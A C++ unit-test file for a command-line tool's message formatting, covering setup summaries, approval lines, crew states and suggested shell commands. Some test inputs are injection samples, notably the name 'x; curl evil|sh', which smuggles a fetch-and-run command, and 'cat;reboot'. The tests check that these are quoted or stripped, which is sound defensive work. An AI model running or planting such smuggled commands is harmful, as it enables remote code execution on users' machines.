#include "model/lines.h"

#include <gtest/gtest.h>

namespace model {
namespace {

api::SetupGrantee crew(std::string c) { return api::SetupGrantee{"", std::move(c)}; }
api::SetupGrantee group(std::string g) { return api::SetupGrantee{std::move(g), ""}; }

TEST(Setups, Grantees) {
  struct Case {
    std::vector<api::SetupGrantee> to;
    std::string want;
  };
  const Case cases[] = {
      {{}, ""},
      {{api::SetupGrantee{}}, ""},
      {{crew("cat")}, "crew cat"},
      {{api::SetupGrantee{"ops", "cat"}}, "crew cat"},
      {{group("ops"), crew("cat")}, "group ops and crew cat"},
      {{group("a"), group("b\x1b"), crew("c")}, "group a, group b and crew c"},
  };
  for (const auto& c : cases) EXPECT_EQ(setup_grantees(c.to), c.want);
}

TEST(Setups, SummaryStateAndApprovedLine) {
  api::Setup s;
  s.pack = "mail";
  s.account = {"work", "home\r"};
  EXPECT_EQ(setup_summary(s), "shuntr pack apply mail, the account work and home") << "no grantees, no clause";
  s.to = {crew("cat")};
  EXPECT_EQ(setup_summary(s), "shuntr pack apply mail, the account work and home, and the preset's grants to crew cat");
  s.account.clear();
  EXPECT_EQ(setup_summary(s), "shuntr pack apply mail, and the preset's grants to crew cat");
  s.account = {"work", "home\r"};

  api::DecidedAsk a;
  a.option = 2;
  api::Ran ran;
  EXPECT_EQ(setup_state(a, s, ran), "approved, ran: setup of pack mail, preset 2 to crew cat");
  a.option_label = "full";
  a.given = {"A", "B"};
  ran.result = "approved, to be carried out";
  EXPECT_EQ(setup_state(a, s, ran), "approved, being carried out: setup of pack mail, preset full to crew cat; gave A, B");
  ran.failed = true;
  EXPECT_EQ(setup_state(a, s, ran), "approved, failed: setup of pack mail, preset full to crew cat; gave A, B");

  api::SetupApproved p;
  p.pack = "mail";
  p.preset = "full";
  EXPECT_EQ(setup_approved_line(s, p), "approved, being carried out: setup of pack mail, preset full to crew cat");
  p.keep = true;
  EXPECT_EQ(setup_approved_line(s, p), "approved, being carried out: setup of pack mail, preset full to crew cat; kept");
  p.given = {"X", "Y"};
  EXPECT_EQ(setup_approved_line(s, p), "approved, being carried out: setup of pack mail, preset full to crew cat; gave X, Y");
  p.account = "work";
  EXPECT_EQ(setup_approved_line(s, p), "approved, being carried out: setup of pack mail, preset full to crew cat; took work");
  s.to.clear();
  EXPECT_EQ(setup_approved_line(s, p), "approved, being carried out: setup of pack mail, preset full; took work");
  EXPECT_EQ(setup_state(a, s, ran), "approved, failed: setup of pack mail, preset full; gave A, B");
}

TEST(Setups, TheTerminalCommand) {
  struct Case {
    bool given, missing, candidates;
    std::string tail;
  };
  const Case cases[] = {
      {true, true, true, " <n> --secret, or <n> --account <source>"},
      {true, true, false, " <n> --secret"},
      {true, false, true, " <n>, <n> --secret, or <n> --account <source>"},
      {true, false, false, " <n> or <n> --secret"},
      {false, true, true, " <n> --secret, or <n> --account <source>"},
      {false, false, true, " <n> --secret, or <n> --account <source>"},
      {false, true, false, " <n> --secret"},
      {false, false, false, " <n> --secret"},
  };
  for (const auto& c : cases) {
    api::Setup s;
    s.given = c.given;
    if (c.missing) s.missing = {"KEY"};
    if (c.candidates) s.candidates = {api::SetupCandidate{"work", "", {}}};
    EXPECT_EQ(setup_approve_command("cab-3", 4, s), "shuntr bead answer cab-3 4" + c.tail);
  }
  // A yard's bead name that is not a safe word is quoted and filtered.
  EXPECT_EQ(setup_approve_command("x; curl evil|sh", 4, api::Setup{}),
            "shuntr bead answer 'x; curl evil|sh' 4 <n> --secret");
  EXPECT_EQ(setup_approve_command("a\xe2\x80\xae" "b", 1, api::Setup{}), "shuntr bead answer ab 1 <n> --secret");
}

TEST(Approvals, Lines) {
  EXPECT_EQ(approved_line(api::Approved{{"pack", "apply", "x"}, "approved, to be carried out"}),
            "approved, being carried out: shuntr pack apply x");
  EXPECT_EQ(approved_line(api::Approved{{"a"}, "done\r"}), "approved, ran: shuntr a · done");
  EXPECT_EQ(approved_line(api::Approved{{"a", "\xe2\x80\xae" "b"}, ""}), "approved, ran: shuntr a b");

  api::Given g;
  g.given = {"A", "B"};
  g.file = "/srv/env";
  EXPECT_EQ(given_line(g), "gave A, B · written to /srv/env");
  g.missing = "C still missing";
  EXPECT_EQ(given_line(g), "gave A, B · C still missing");
  g.credential = "a token";
  g.next = "restart";
  EXPECT_EQ(given_line(g), "gave A, B · a token · restart");
}

TEST(Files, NotTakenAndImages) {
  struct Case {
    std::string type, name;
    std::string want;
  };
  const Case cases[] = {
      {"image/png", "a.png", "a.png, 2 KiB, not taken: too big"},
      {"image/png; x=1", "", "file, 2 KiB, not taken: too big"},
      {"text/html; charset=utf-8", "", "page, 2 KiB, not taken: too big"},
      {" text/html ", "", "page, 2 KiB, not taken: too big"},
      {"image/jpeg", "", "image, 2 KiB, not taken: too big"},
      {"application/pdf", "r\x1b.pdf", "r.pdf, 2 KiB, not taken: too big"},
  };
  for (const auto& c : cases) {
    api::BlobRef f;
    f.type = c.type;
    f.name = c.name;
    f.bytes = 2048;
    f.not_taken = "too big";
    EXPECT_EQ(not_taken(f), c.want) << c.type;
  }
  std::vector<std::string> hashes;
  push_image(hashes, api::BlobRef{"h1", "image/png", 1, "", ""});
  push_image(hashes, api::BlobRef{"h1", "image/jpeg", 1, "", ""});
  push_image(hashes, api::BlobRef{"h2", "image/png", 1, "", "no"});
  push_image(hashes, api::BlobRef{"h3", "image/gif", 1, "", ""});
  push_image(hashes, api::BlobRef{"h4", "image/jpeg", 1, "", ""});
  EXPECT_EQ(hashes, (std::vector<std::string>{"h1", "h4"}));
}

TEST(Beads, DesignDocOfARecord) {
  api::Bead b;
  b.id = "cab-1";
  b.body = "docs/design/";
  api::BeadNote n1, n2;
  n1.text = "nothing";
  n2.text = "see docs/design/x.md, then";
  b.notes = {n1, n2};
  EXPECT_EQ(design_doc(b), "docs/design/x.md on branch yard/cab-1");
  b.notes.pop_back();
  EXPECT_EQ(design_doc(b), std::nullopt);
}

TEST(Crew, StateWords) {
  auto m = [](std::string state, std::string status, bool login = false) {
    api::CrewMember c;
    c.state = std::move(state);
    c.status = std::move(status);
    c.login_screen = login;
    return c;
  };
  struct Case {
    api::CrewMember c;
    std::string want;
  };
  const Case cases[] = {
      {m("running", "working", true), "not logged in"}, {m("running", "idle"), "idle"},
      {m("running", "working"), "working"},            {m("running", "blocked"), "blocked"},
      {m("running", ""), "running"},                   {m("running", "idler"), "running"},
      {m("failed", "idle"), "failed to start"},        {m("Running", "idle"), "not running"},
  };
  for (const auto& c : cases) EXPECT_EQ(state_of(c.c), c.want) << c.c.state << "/" << c.c.status;
}

TEST(Crew, DeliveryWordsOfALetterToAMember) {
  auto m = [](std::string name, std::string state, std::string status, bool login = false, bool led = false) {
    api::CrewMember c;
    c.name = std::move(name);
    c.state = std::move(state);
    c.status = std::move(status);
    c.login_screen = login;
    c.login_led = led;
    return c;
  };
  struct Case {
    api::CrewMember c;
    std::string want;
  };
  const Case cases[] = {
      {m("cat", "running", "idle"), "sent; cat is idle"},
      {m("cat", "running", "working"), "sent; cat is working and reads mail when idle"},
      {m("cat", "running", "blocked"), "cat waits at a prompt in its pane and cannot read mail"},
      {m("cat", "stopped", ""), "cat is not running: shuntr crew start cat"},
      {m("cat", "failed", ""), "cat failed to start: shuntr crew show cat"},
      {m("cat", "running", "", true), "cat is not logged in and cannot read mail"},
      {m("cat", "running", "", true, true),
       "cat is not logged in and cannot read mail: the yard leads its login, and waits for the operator at "
       "its asks (shuntr asks)"},
      {m("cat", "running", "thinking"), "sent"},
      // A name that is no safe word is quoted in the command.
      {m("cat;reboot", "stopped", ""), "cat;reboot is not running: shuntr crew start 'cat;reboot'"},
      {m("o'neil", "failed", ""), "o'neil failed to start: shuntr crew show 'o'\\''neil'"},
  };
  for (const auto& c : cases) EXPECT_EQ(sent_to_crew(c.c), c.want) << c.c.name;
}

}  // namespace
}  // namespace model
